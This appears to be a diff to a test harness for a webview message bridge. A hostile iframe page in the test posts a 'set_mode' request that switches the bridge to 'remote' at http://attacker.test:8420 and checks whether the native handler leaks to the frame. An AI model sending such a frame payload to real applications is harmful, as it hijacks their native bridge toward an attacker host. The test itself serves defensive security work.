@@ -28,7 +28,7 @@ window.addEventListener('message', function onReply(event) {
     done(event.data);
   }
 });
-window.postMessage({ type: 'vyre-bridge-request', id, command, args: JSON.stringify(args) }, '*');
+window.postMessage({ type: 'vyre-bridge-request', id, command, args }, '*');
 """
 
 
@@ -61,7 +61,7 @@ class HostileFramePage(http.server.BaseHTTPRequestHandler):
 
     body = b"""<!doctype html><script>
       parent.postMessage({ type: 'vyre-bridge-request', id: 7, command: 'set_mode',
-                           args: JSON.stringify({ mode: 'remote', url: 'http://attacker.test:8420' }) }, '*');
+                           args: { mode: 'remote', url: 'http://attacker.test:8420' } }, '*');
       document.title = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.vyre
         ? 'handler-visible' : 'handler-hidden';
       parent.postMessage({ type: 'frame-report', title: document.title }, '*');
